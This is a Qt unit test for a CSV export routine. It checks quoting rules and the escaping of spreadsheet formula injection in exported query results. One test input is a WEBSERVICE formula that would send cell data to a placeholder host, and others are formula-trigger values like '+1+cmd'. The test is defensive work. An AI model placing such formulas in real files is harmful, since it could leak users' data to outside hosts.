#include "CsvText.h"

#include <QtTest>

class TestCsvText : public QObject
{
    Q_OBJECT

private slots:
    void csvText_data()
    {
        QTest::addColumn<SQLResult>("result");
        QTest::addColumn<QString>("csv");
        QTest::newRow("plain table")
            << SQLResult{{"a", "b"}, {{"1", "2"}, {"3", "4"}}, {}} << "a,b\n1,2\n3,4\n";
        QTest::newRow("comma") << SQLResult{{"c"}, {{"x,y"}}, {}} << "c\n\"x,y\"\n";
        QTest::newRow("a lone double quote becomes four")
            << SQLResult{{"c"}, {{"\""}}, {}} << "c\n\"\"\"\"\n";
        QTest::newRow("quotes inside")
            << SQLResult{{"c"}, {{"say \"hi\""}}, {}} << "c\n\"say \"\"hi\"\"\"\n";
        QTest::newRow("line feed kept inside quotes")
            << SQLResult{{"c"}, {{"one\ntwo"}}, {}} << "c\n\"one\ntwo\"\n";
        // Readers of the common form end a record at a carriage return, so it is quoted too.
        QTest::newRow("carriage return") << SQLResult{{"c"}, {{"a\rb"}}, {}} << "c\n\"a\rb\"\n";
        QTest::newRow("tab inside and spaces as they are")
            << SQLResult{{"c", "d"}, {{"a\tb", "  x  "}}, {}} << "c,d\na\tb,  x  \n";
        // Text from the phone that a spreadsheet would run as a formula is read as text.
        QTest::newRow("a formula's equals sign")
            << SQLResult{{"c"}, {{"=WEBSERVICE(\"http://x/?\"&A1)"}}, {}}
            << "c\n\"'=WEBSERVICE(\"\"http://x/?\"\"&A1)\"\n";
        QTest::newRow("a hyperlink formula")
            << SQLResult{{"c"}, {{"=HYPERLINK(1)"}}, {}} << "c\n'=HYPERLINK(1)\n";
        QTest::newRow("plus, minus and at signs")
            << SQLResult{{"a", "b", "c"}, {{"+1+cmd", "-2+3", "@SUM(1)"}}, {}}
            << "a,b,c\n'+1+cmd,'-2+3,'@SUM(1)\n";
        QTest::newRow("a leading tab or carriage return")
            << SQLResult{{"a", "b"}, {{"\t=1", "\r=1"}}, {}} << "a,b\n'\t=1,\"'\r=1\"\n";
        QTest::newRow("a formula in the header")
            << SQLResult{{"=1+1"}, {}, {}} << "'=1+1\n";
        QTest::newRow("plain numbers stay numbers")
            << SQLResult{{"a", "b", "c", "d"}, {{"-12.5", "+44", "-3e5", "-"}}, {}}
            << "a,b,c,d\n-12.5,+44,-3e5,'-\n";
        QTest::newRow("empty cells")
            << SQLResult{{"a", "b", "c"}, {{"", "", ""}}, {}} << "a,b,c\n,,\n";
        QTest::newRow("header quoted by the same rule")
            << SQLResult{{"Number, Contact"}, {}, {}} << "\"Number, Contact\"\n";
        QTest::newRow("no columns, no rows") << SQLResult{} << "\n";
        QTest::newRow("no columns, rows") << SQLResult{{}, {{"x", "y"}}, {}} << "\nx,y\n";
        QTest::newRow("a row without cells") << SQLResult{{"a"}, {{}}, {}} << "a\n\n";
        QTest::newRow("rows longer and shorter than the header")
            << SQLResult{{"a", "b"}, {{"1"}, {"1", "2", "3"}}, {}} << "a,b\n1\n1,2,3\n";
        QTest::newRow("an error is the only line")
            << SQLResult{{"a"}, {{"1"}}, "Could not open the database."}
            << "# Could not open the database.\n";
    }

    void csvText()
    {
        QFETCH(SQLResult, result);
        QFETCH(QString, csv);
        QCOMPARE(::csvText(result), csv);
    }
};

QTEST_GUILESS_MAIN(TestCsvText)
#include "tst_CsvText.moc"
